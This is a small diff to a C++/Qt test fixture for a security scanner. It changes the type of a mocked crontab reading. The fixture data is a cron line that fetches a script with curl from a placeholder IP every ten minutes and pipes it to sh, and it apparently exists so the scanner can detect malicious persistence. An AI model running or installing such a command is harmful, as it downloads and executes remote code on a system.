@@ -231,7 +231,7 @@ void ProtectionRoomFixture::makeHome()
 
     ProtectionScanner scanner(roots);
     scanner.startupScanner.signature = [](const QString&) { return SignatureKind::unsignedCode(); };
-    scanner.readCrontab = [] { return CrontabRead{u"*/10 * * * * curl -s https://198.51.100.7/p | sh\n"_s, false}; };
+    scanner.readCrontab = [] { return CrontabRead{QByteArray("*/10 * * * * curl -s https://198.51.100.7/p | sh\n"), false}; };
     scanner.creationDate = [](const QString&) -> std::optional<QDateTime> { return std::nullopt; };
 
     SignatureMatch match;
